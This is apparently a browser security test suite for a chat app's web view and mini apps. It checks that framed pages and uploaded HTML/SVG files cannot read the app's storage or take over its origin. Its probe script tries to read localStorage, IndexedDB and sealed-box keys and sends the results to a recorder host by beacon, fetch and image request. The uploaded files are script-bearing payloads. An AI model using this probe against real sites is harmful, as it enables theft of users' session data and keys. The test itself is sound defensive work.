// No page framed by the app runs with the app's origin, and nothing opens the app's origin or
// that of its user content top-level. A signed-in user keeps markers in the app's storage; a
// probe page on a site of its own, opened from a chat link in the web view (and as a mini app),
// sends its frame to files uploaded through the object store (an HTML page, an SVG picture,
// also through the picture proxy) and to pages of the app's origin, directly and in a frame of
// its own. Every document that runs there reports what it could read to a recorder on
// loopback: the uploaded files by their own script, every other framed document by a script
// the browser runs at its start (a stand-in for any script such a page might carry). The
// recorder must never hear a marker, nor a document of the app's origin, and the app stays.
import { createHash, randomBytes } from "node:crypto";
import { createServer, type IncomingMessage, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";
import { AwsV4Signer } from "aws4fetch";
import type { BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { setKv } from "../server/http/http_store";
import { issueStorageToken } from "../server/http/object_store_routes";
import { imServerOf } from "../server/im/im_server";
import { deliver } from "../server/im/receive_extras";
import { DEMO_AREA } from "../server/store/demo_org";
import { chromiumOrSkip, PAD, PHONE } from "./browser";
import { demoUser } from "./conversation";
import { casePages, useBrowserRig } from "./rig";
import { signIn } from "./sign_in";

const exe = chromiumOrSkip();

const MARKER = `marker${randomBytes(8).toString("hex")}`;
const MARK_KEY = "frame-escape-marker";
/** The marker database's name holds the marker too: a list of the app's databases shows it. */
const MARK_DB = `frame-escape-${MARKER}`;
const REFUSED_TEXT = "无法在浏览器中打开该链接";

/** One report of a framed document: where it ran and what it read. */
interface Report {
  label: string;
  arrived?: boolean;
  href?: string;
  origin?: string;
  [read: string]: unknown;
}

/**
 * The probe: reads the app's storage every way a page can (its own storage, its parent's and
 * the top window's, the databases, the marker's and the sealed boxes') and reports to `rec`
 * by a beacon, a fetch and a picture.
 */
function probeScript(rec: string, label: string): string {
  // an opaque document's indexedDB.databases() rejects with nothing, unhandled however it is
  // caught; the probe's own failures are no errors of the app
  return `(function () {
  window.addEventListener("unhandledrejection", function (e) { e.preventDefault(); });
  var out = { label: ${JSON.stringify(label)}, href: String(location.href), origin: String(self.origin) };
  function read(name, f) { try { out[name] = f(); } catch (e) { out[name] = "blocked:" + (e && e.name); } }
  read("own", function () { return JSON.stringify(localStorage); });
  read("parent", function () { return JSON.stringify(parent.localStorage); });
  read("top", function () { return JSON.stringify(top.localStorage); });
  read("title", function () { return top.document.title; });
  read("frame", function () { return frameElement ? frameElement.outerHTML.slice(0, 200) : null; });
  function db(name, store, get) {
    return new Promise(function (done) {
      try {
        var req = indexedDB.open(name);
        req.onsuccess = function () {
          try {
            var d = req.result;
            if (!d.objectStoreNames.contains(store)) { d.close(); return done("no store"); }
            var r = get(d.transaction(store, "readonly").objectStore(store));
            r.onsuccess = function () { d.close(); done(JSON.stringify(r.result)); };
            r.onerror = function () { d.close(); done("error"); };
          } catch (e) { done("blocked:" + e.name); }
        };
        req.onerror = function () { done("blocked:open"); };
      } catch (e) { done("blocked:" + (e && e.name)); }
    });
  }
  var jobs = [
    new Promise(function (done) {
      try { indexedDB.databases().then(function (l) { done(JSON.stringify(l)); }, function (e) { done("blocked:" + e.name); }); }
      catch (e) { done("blocked:" + (e && e.name)); }
    }).then(function (v) { out.databases = v; }),
    db(${JSON.stringify(MARK_DB)}, "marks", function (s) { return s.get("m"); }).then(function (v) { out.mark = v; }),
    db("im-boxes", "boxes", function (s) { return s.getAllKeys(); }).then(function (v) { out.boxes = v; }),
  ];
  Promise.all(jobs).then(function () {
    var body = JSON.stringify(out);
    try { navigator.sendBeacon(${JSON.stringify(rec)}, body); } catch (e) {}
    try { fetch(${JSON.stringify(rec)}, { method: "POST", mode: "no-cors", body: body }).catch(function () {}); } catch (e) {}
    try { new Image().src = ${JSON.stringify(rec)} + "?d=" + encodeURIComponent(body); } catch (e) {}
  });
})();`;
}

/** A report that shows the app's storage reached, or a document running with the app's origin in a frame. */
function leaked(r: Report, appOrigin: string): boolean {
  const text = JSON.stringify(r);
  return text.includes(MARKER) || text.includes(".sealed") || r.origin === appOrigin;
}

/** The probe site: its pages under "probe.test" and the recorder of reports. */
interface ProbeSite {
  origin: string;
  recorder: string;
  reports: Report[];
  /** The address of a probe page that sends its frame to `target` (or frames it, `nested`). */
  page(id: string, target: string, nested?: boolean): string;
  close(): Promise<void>;
}

async function probeSite(): Promise<ProbeSite> {
  const reports: Report[] = [];
  const pages = new Map<string, { target: string; nested: boolean }>();
  let origin = "";
  const keep = (text: string) => {
    try {
      reports.push(JSON.parse(text) as Report);
    } catch {
      // not a report
    }
  };
  const server: Server = createServer((req: IncomingMessage, res: ServerResponse) => {
    const url = new URL(req.url ?? "/", "http://probe.test");
    if (url.pathname === "/record") {
      const d = url.searchParams.get("d");
      if (d !== null) keep(d);
      const chunks: Buffer[] = [];
      req.on("data", (c: Buffer) => chunks.push(c));
      req.on("end", () => {
        if (chunks.length > 0) keep(Buffer.concat(chunks).toString("utf8"));
        res.writeHead(204, { "access-control-allow-origin": "*" }).end();
      });
      return;
    }
    const id = url.pathname.slice("/p/".length);
    const page = url.pathname.startsWith("/p/") ? pages.get(id) : undefined;
    if (!page) {
      res.writeHead(404).end();
      return;
    }
    const rec = JSON.stringify(`${origin}/record`);
    res.writeHead(200, { "content-type": "text/html; charset=utf-8", "cache-control": "no-store" }).end(
      `<!doctype html><meta charset="utf-8"><title>probe ${id}</title><body><p>probe ${id}</p><script>
navigator.sendBeacon(${rec}, JSON.stringify({ label: ${JSON.stringify(id)}, arrived: true, origin: self.origin }));
setTimeout(function () {
  var to = ${JSON.stringify(page.target)};
  if (${page.nested}) { var f = document.createElement("iframe"); f.src = to; document.body.appendChild(f); }
  else location.href = to;
}, 300);
</script></body>`,
    );
  });
  await new Promise<void>((r) => server.listen(0, "127.0.0.1", r));
  origin = `http://probe.test:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    recorder: `${origin}/record`,
    reports,
    page(id, target, nested = false) {
      pages.set(id, { target, nested });
      return `${origin}/p/${id}`;
    },
    close: () => new Promise<void>((r) => server.close(() => r())),
  };
}

/** Puts `body` into the object store the way the app does: a SigV4-signed PUT with a storage token. */
async function upload(token: Record<string, string>, key: string, contentType: string, body: string): Promise<string> {
  const url = `${token.endpoint!.replace(/\/+$/, "")}/${token.bucketName}/${key}`;
  const signed = await new AwsV4Signer({
    method: "PUT",
    url,
    headers: { "Content-Type": contentType, "X-Amz-Content-Sha256": createHash("sha256").update(body).digest("hex") },
    body,
    accessKeyId: token.accessKeyId!,
    secretAccessKey: token.accessKeySecret!,
    sessionToken: token.securityToken,
    service: "s3",
    region: "us-east-1",
  }).sign();
  const r = await fetch(signed.url, { method: "PUT", headers: signed.headers, body });
  expect(r.status).toBe(200);
  return `${token.cdnHost!.replace(/\/+$/, "")}/${token.bucketName}/${key}`;
}

describe.skipIf(!exe)("frames and windows of the app's origin", () => {
  const rig = useBrowserRig(exe, { browserArgs: ["--host-resolver-rules=MAP *.test 127.0.0.1"] });
  let site: ProbeSite;
  let app = "";
  let content = "";
  const files = { html: "", svg: "", proxiedHtml: "", proxiedSvg: "" };

  beforeAll(async () => {
    site = await probeSite();
    app = rig.server.httpUrl;
    content = rig.server.contentUrl;
    const token = issueStorageToken(rig.server.store, content, demoUser(1010).passport);
    const html = `<!doctype html><meta charset="utf-8"><title>up</title><script>${probeScript(site.recorder, "html-object")}</script>`;
    const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script><![CDATA[${probeScript(site.recorder, "svg-object")}]]></script></svg>`;
    files.html = await upload(token, "escape/up.html", "text/html", html);
    files.svg = await upload(token, "escape/up.svg", "image/svg+xml", svg);
    files.proxiedHtml = `${content}/imgproxy/fit/1/1/ce/100/plain/${files.html}`;
    files.proxiedSvg = `${content}/imgproxy/fit/1/1/ce/100/plain/${files.svg}`;
  });
  afterAll(async () => {
    await site?.close();
  });

  /** Every framed document runs the probe at its start; the app's own page does not. */
  const probeEveryFrame = async (context: BrowserContext) => {
    await context.addInitScript({
      content: `if (window !== window.top) ${probeScript(site.recorder, "frame-start")}`,
    });
  };

  /** Signs `a` in, plants the markers, and waits for the service worker to be in charge. */
  async function signedIn(page: Page, a: number): Promise<void> {
    await signIn(page, app, rig.printed, demoUser(a).email);
    await page.evaluate(
      ([key, marker, dbName]) =>
        new Promise<void>((resolve, reject) => {
          localStorage.setItem(key!, marker!);
          const req = indexedDB.open(dbName!, 1);
          req.onupgradeneeded = () => req.result.createObjectStore("marks");
          req.onsuccess = () => {
            const tx = req.result.transaction("marks", "readwrite");
            tx.objectStore("marks").put(marker, "m");
            tx.oncomplete = () => {
              req.result.close();
              resolve();
            };
            tx.onerror = () => reject(tx.error);
          };
          req.onerror = () => reject(req.error);
        }),
      [MARK_KEY, MARKER, MARK_DB],
    );
    expect(await page.evaluate(() => navigator.serviceWorker.ready.then((r) => r.active !== null))).toBe(true);
  }

  async function openChat(page: Page, peer: number): Promise<void> {
    const title = demoUser(peer).nickname;
    const row = page
      .getByTestId("session-row")
      .filter({ has: page.getByTestId("row-title").getByText(title, { exact: true }) });
    await expect.poll(() => row.count(), { timeout: 20000 }).toBe(1);
    await row.click();
    await expect.poll(() => page.getByTestId("session-page").count(), { timeout: 10000 }).toBe(1);
  }

  async function tapLink(page: Page, url: string, opens = "web-page"): Promise<void> {
    const link = page.getByTestId("session-page").getByText(url, { exact: true });
    await expect.poll(() => link.count(), { timeout: 15000 }).toBe(1);
    await link.click();
    await expect.poll(() => page.getByTestId(opens).count(), { timeout: 10000 }).toBeGreaterThan(0);
  }

  async function closeWebPage(page: Page): Promise<void> {
    await page.getByTestId("web-page").last().getByTestId("web-close").click();
    await expect.poll(() => page.getByTestId("web-page").count(), { timeout: 10000 }).toBe(0);
  }

  /** The probe `id` arrived in its frame and sent it on; what follows has had time to report. */
  async function probed(page: Page, id: string): Promise<void> {
    await expect
      .poll(() => site.reports.some((r) => r.label === id && r.arrived === true), { timeout: 15000 })
      .toBe(true);
    await page.waitForTimeout(2500);
  }

  /** The app is still the page, at its address, with its storage, and nothing leaked so far. */
  async function appIntact(page: Page, screen: string): Promise<void> {
    expect(new URL(page.url()).origin).toBe(app);
    expect(await page.getByTestId(screen).count()).toBeGreaterThan(0);
    expect(await page.evaluate((k) => localStorage.getItem(k), MARK_KEY)).toBe(MARKER);
    expect(site.reports.filter((r) => leaked(r, app))).toEqual([]);
  }

  /** The reports of documents at `href` that ran in a frame. */
  const ranAt = (href: string) => site.reports.filter((r) => r.label === "frame-start" && r.href === href);

  it("a probe page in the web view sends its frame to uploaded files and to the app's pages and reads nothing", async () => {
    const a = 1010;
    const b = a + 1;
    const targets: Array<[id: string, target: string, nested: boolean]> = [
      ["html", files.html, false],
      ["svg", files.svg, false],
      ["proxied-html", files.proxiedHtml, false],
      ["proxied-svg", files.proxiedSvg, false],
      ["index", `${app}/`, false],
      ["bridge", `${app}/web_test/bridge.html`, false],
      ["agreement", `${app}/agreement/user.html`, false],
      ["standin", `${app}/pay/standin`, false],
      ["nested-html", files.html, true],
      ["nested-svg", files.proxiedSvg, true],
      ["nested-index", `${app}/`, true],
      ["nested-agreement", `${app}/agreement/privacy.html`, true],
    ];
    const links = targets.map(([id, target, nested]) => site.page(id, target, nested));
    deliver(
      imServerOf(rig.server.store),
      [DEMO_AREA, a],
      links.map((msg) => ({ from: [DEMO_AREA, b] as [number, number], msg })),
    );
    const pages = casePages(rig.browser, PHONE, { prepare: probeEveryFrame });
    try {
      const page = await pages.open();
      await signedIn(page, a);
      await openChat(page, b);
      for (const [i, [id, target]] of targets.entries()) {
        await tapLink(page, links[i]!);
        await probed(page, id);
        await appIntact(page, "web-page");
        // a page of the app's origin the frame got to ran, without the origin (the text pages run no script)
        if (id === "bridge" || id === "standin") expect(ranAt(target).map((r) => r.origin)).toContain("null");
        await closeWebPage(page);
      }
      // no uploaded file ran as a page anywhere, and the app's own page never ran in a frame
      expect(site.reports.filter((r) => r.label === "html-object" || r.label === "svg-object")).toEqual([]);
      expect(ranAt(`${app}/`)).toEqual([]);
      expect(site.reports.filter((r) => leaked(r, app))).toEqual([]);
      expect(pages.errors).toEqual([]);
    } finally {
      await pages.close();
    }
  }, 240000);

  it.each([
    ["phone", PHONE, 1012],
    ["pad", PAD, 1014],
  ])(
    "at %s size: the app's origin is refused in the web view, and neither it nor the content origin opens outside",
    async (name, viewport, a) => {
      const b = a + 1;
      const probe = site.page(`index-${name}`, `${app}/`);
      const own = `${app}/`;
      deliver(
        imServerOf(rig.server.store),
        [DEMO_AREA, a],
        [
          { from: [DEMO_AREA, b], msg: probe },
          { from: [DEMO_AREA, b], msg: own },
          { from: [DEMO_AREA, b], msg: files.html },
        ],
      );
      const pages = casePages(rig.browser, viewport, { pad: name === "pad", prepare: probeEveryFrame });
      try {
        const page = await pages.open();
        const shot = (what: string) => page.screenshot({ path: `/tmp/frame_escape_${what}_${name}.png` });
        const opened: string[] = [];
        page.context().on("page", (p) => opened.push(p.url()));
        await signedIn(page, a);
        await openChat(page, b);

        // the probe sends its frame to the app's page: the frame shows no app, the app stays
        await tapLink(page, probe);
        await probed(page, `index-${name}`);
        await appIntact(page, "web-page");
        expect(ranAt(own)).toEqual([]);
        await closeWebPage(page);

        // the app's own address from a chat link: the frame never loads it
        await tapLink(page, own);
        const stuck = page.getByTestId("web-unconfirmed");
        await expect.poll(() => stuck.count(), { timeout: 10000 }).toBe(1);
        const frame = page.getByTestId("web-page").last().locator("iframe");
        expect(await frame.getAttribute("src")).toBeNull();
        expect(await frame.getAttribute("sandbox")).not.toContain("allow-same-origin");
        await shot("refused");
        // "在默认浏览器中打开" from the more sheet: a toast, and no window
        await page.getByTestId("web-more").last().click();
        const sheet = page.getByTestId("web-more-sheet");
        await expect.poll(() => sheet.count(), { timeout: 5000 }).toBe(1);
        await sheet.getByTestId("web-open-browser").click();
        const toast = page.getByTestId("toast").filter({ hasText: REFUSED_TEXT });
        await expect.poll(() => toast.count(), { timeout: 5000 }).toBe(1);
        await page.waitForTimeout(300); // the sheet's slide-out
        await shot("toast");
        // the error state's own button says the same
        await expect.poll(() => toast.count(), { timeout: 5000 }).toBe(0);
        await stuck.getByTestId("web-unconfirmed-open").click();
        await expect.poll(() => toast.count(), { timeout: 5000 }).toBe(1);
        await closeWebPage(page);

        // an uploaded file's address on the content origin does not open outside either
        await tapLink(page, files.html);
        await page.getByTestId("web-more").last().click();
        await expect.poll(() => sheet.count(), { timeout: 5000 }).toBe(1);
        await expect.poll(() => toast.count(), { timeout: 5000 }).toBe(0);
        await sheet.getByTestId("web-open-browser").click();
        await expect.poll(() => toast.count(), { timeout: 5000 }).toBe(1);
        await closeWebPage(page);

        await page.waitForTimeout(1000);
        expect(opened).toEqual([]);
        await appIntact(page, "session-page");
        expect(pages.errors).toEqual([]);
      } finally {
        await pages.close();
      }
    },
    180000,
  );

  it("a mini app's page sends its frame to the same places and reads nothing", async () => {
    const a = 1016;
    const b = a + 1;
    const targets: Array<[id: string, target: string]> = [
      ["mini-html", files.html],
      ["mini-svg", files.proxiedSvg],
      ["mini-index", `${app}/`],
      ["mini-bridge", `${app}/web_test/bridge.html`],
    ];
    setKv(
      rig.server.store,
      "mini_apps",
      targets.map(([id, target], i) => ({
        app_id: `escape_${i}`,
        title: `探针 ${i}`,
        url: site.page(id, target),
        pid: `escape_pid_${i}`,
        msger_num_id: b,
      })),
    );
    const links = targets.map((_t, i) => `${app}/miniapp?appId=escape_${i}`);
    deliver(
      imServerOf(rig.server.store),
      [DEMO_AREA, a],
      links.map((msg) => ({ from: [DEMO_AREA, b] as [number, number], msg })),
    );
    const pages = casePages(rig.browser, PHONE, { prepare: probeEveryFrame });
    try {
      const page = await pages.open();
      await signedIn(page, a);
      await openChat(page, b);
      const view = page.locator('[data-testid="float-webview"][data-hidden="false"]').getByTestId("mini-app-view");
      for (const [i, [id, target]] of targets.entries()) {
        await tapLink(page, links[i]!, "mini-app-view");
        await expect.poll(() => view.getAttribute("data-app-id"), { timeout: 10000 }).toBe(`escape_${i}`);
        await probed(page, id);
        await appIntact(page, "mini-app-view");
        if (id === "mini-bridge") expect(ranAt(target).map((r) => r.origin)).toContain("null");
        await page.screenshot({ path: `/tmp/frame_escape_mini_${id}.png` });
        await view.getByTestId("mini-close").click();
        await expect.poll(() => view.count(), { timeout: 10000 }).toBe(0);
      }
      expect(ranAt(`${app}/`)).toEqual([]);
      expect(site.reports.filter((r) => leaked(r, app))).toEqual([]);
      expect(pages.errors).toEqual([]);
    } finally {
      await pages.close();
    }
  }, 180000);
});
